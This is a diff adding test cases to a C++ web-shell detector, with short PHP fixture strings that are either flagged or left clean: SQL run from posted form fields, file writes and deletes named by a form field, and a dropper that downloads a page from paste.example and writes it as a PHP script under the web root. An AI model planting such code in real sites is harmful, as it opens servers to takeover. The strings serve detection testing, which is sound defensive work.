@@ -18,9 +18,9 @@ struct Case {
     const char* rule;   // "" for a page that must stay clean
 };
 
-std::string RuleOf(const std::string& page, size_t block) {
+std::string RuleOf(const std::string& page, size_t block, const char* type = "php") {
     ShellDetector detector;
-    detector.Reset(ScriptLanguage::Php);
+    detector.Reset(LanguageOfType(type), type);
     for (size_t at = 0; at < page.size(); at += block)
         detector.Feed(page.data() + at, std::min(block, page.size() - at));
     const std::optional<DetectorFinding> f = detector.Finish();
@@ -50,6 +50,12 @@ TEST(RemoteAdmin, DatabaseClientsAndQueryBoxes) {
         {"<?php function run_sql($type, $q) { if ($type == 'mysql') return mysql_query($q); }\n"
          "$r = run_sql('mysql', $_POST['query']);", "php.visitor-sql"},
         {"<?php function by_id($id) { return mysql_query('SELECT * FROM t WHERE id=' . $id); } by_id($_GET['id']);", ""},
+        {"<?php function q($s) { return mysql_query($s); } function run($sql) { return q($sql); } run($_POST['sql']);",
+         "php.visitor-sql"},
+        // A statement the page builds, the visitor's names inside it after its own verb.
+        {"<?php function q($s) { return mysql_query($s); }\n"
+         "function apply($verb, $names) { foreach ($names as $n) q(\"$verb \" . quote($n)); }\n"
+         "function drop_views($v) { return apply('DROP VIEW', $v); } drop_views($_POST['views']);", ""},
         {"<?php if ($query) { $r = mysql_query($query); }", "php.visitor-sql"},
         // Installers save the connection they are given, as values or as a page of settings.
         {"<?php $db = mysqli_connect($_POST['host'], $_POST['user'], $_POST['pass']);\n"
@@ -135,6 +141,26 @@ TEST(RemoteAdmin, RegisterGlobalsFileManagers) {
     });
 }
 
+// A file read, opened or deleted by a variable nothing sets names the page only when its own form
+// posts a field of that name: a view fed by its controller writes no such form.
+TEST(RemoteAdmin, RegisterGlobalsFilesTheOwnFormNames) {
+    ExpectCases({
+        {"<?php echo '<form method=post><input name=\"file\"><textarea name=text></textarea></form>';\n"
+         "if ($fp = fopen($file, 'w')) { fwrite($fp, $text); }",
+         "php.register-globals-file"},
+        {"<?php if ($action == 'del') unlink($target);\necho \"<input type='text' name='target'>\";",
+         "php.register-globals-file"},
+        {"<?php echo \"<form><input name=dir></form>\"; readfile(\"$dir/index.txt\");", "php.register-globals-file"},
+        // No form of that name; a field of another name; a name only ending in it; the variable set.
+        {"<?php $fp = fopen($file, 'r');", ""},
+        {"<?php echo '<input name=\"path\">'; $fp = fopen($file, 'r');", ""},
+        {"<?php echo '<input name=\"myfile\">'; unlink($file);", ""},
+        {"<?php echo '<input name=file>'; $file = 'log.txt'; readfile($file);", ""},
+        // A file that includes another gets its variables from it.
+        {"<?php require 'config.php'; echo '<input name=file>'; readfile($file);", ""},
+    });
+}
+
 TEST(RemoteAdmin, ListenersWhereTheVisitorSays) {
     ExpectCases({
         {"<?php $ip = $_GET['listen_ip']; $s = socket_create(AF_INET, SOCK_STREAM, SOL_TCP);\n"
@@ -158,6 +184,52 @@ TEST(RemoteAdmin, ScriptsOfOtherLanguagesUnderAPhpName) {
         {"<html><body>#!/usr/bin/perl</body></html>", ""},
         {"", ""},
     });
+}
+
+TEST(RemoteAdmin, DroppersOfFetchedPages) {
+    ExpectCases({
+        {"<?php function get($u) { $c = curl_init($u); curl_setopt($c, CURLOPT_RETURNTRANSFER, 1);\n"
+         "return curl_exec($c); }\n$p = $_SERVER['DOCUMENT_ROOT'] . '/x.php';\n$t = get('https://paste.example/raw/1');\n"
+         "$h = fopen($p, 'w'); fwrite($h, $t); fclose($h);",
+         "php.fetched-script-written"},
+        {"<?php file_put_contents('cache.php', file_get_contents('http://example.com/a.txt'));",
+         "php.fetched-script-written"},
+        // Feeds and pages fetched into data files; a settings page written from the page's own values.
+        {"<?php file_put_contents('cache/feed.xml', file_get_contents('https://example.com/rss'));", ""},
+        {"<?php $h = fopen($root . '/page.html', 'w'); fwrite($h, curl_exec($c));", ""},
+        {"<?php $h = fopen($dir . '/x.php' . '.bak', 'w'); fwrite($h, curl_exec($c));", ""},
+        {"<?php $h = fopen('config.php', 'w'); fwrite($h, $settings); $v = file_get_contents('https://example.com/v');", ""},
+    });
+}
+
+TEST(RemoteAdmin, PagesOfOtherServersUnderAPhpName) {
+    struct Typed {
+        const char* type;
+        const char* page;
+        const char* rule;
+    };
+    const std::vector<Typed> cases = {
+        {"php", "<%@ Page Language=\"C#\" %>\n<script runat=\"server\">void Go() {}</script>",
+         "php.foreign-server-page"},
+        {"php", "\n<%@ page contentType=\"text/html\" language=\"java\" import=\"java.io.*\" %>",
+         "php.foreign-server-page"},
+        {"phtml", "<html><% x = Request(\"a\") : Response.Write x %></html>", "php.foreign-server-page"},
+        {"PHP5", "<%=Now()%>", "php.foreign-server-page"},
+        // An .inc is what ASP sites include: a whole ASP.NET page kept as header.inc is theirs.
+        {"inc", "<%@ Page Language=\"C#\" %>\n<script runat=\"server\">void Go() {}</script>", ""},
+        // PHP code in the page: it is PHP, whatever its markup shows; an unclosed <% is text.
+        {"php", "<p>50<% off</p><?php echo $price; ?>", ""},
+        {"php", "<%@ Page %>\n<?php echo 'php after all'; ?>", ""},
+        {"php", "<p>save 50<%</p>", ""},
+        {"php", "<html><body>plain</body></html>", ""},
+        // Without a type (a caller that does not know it), the rule does not judge.
+        {"", "<%@ Page Language=\"C#\" %>", ""},
+    };
+    for (const Typed& c : cases) {
+        const std::string page = c.page;
+        EXPECT_EQ(RuleOf(page, page.size() + 1, c.type), c.rule) << c.type << ": " << page;
+        EXPECT_EQ(RuleOf(page, 1, c.type), c.rule) << "byte by byte, " << c.type << ": " << page;
+    }
 }
 
 } // namespace
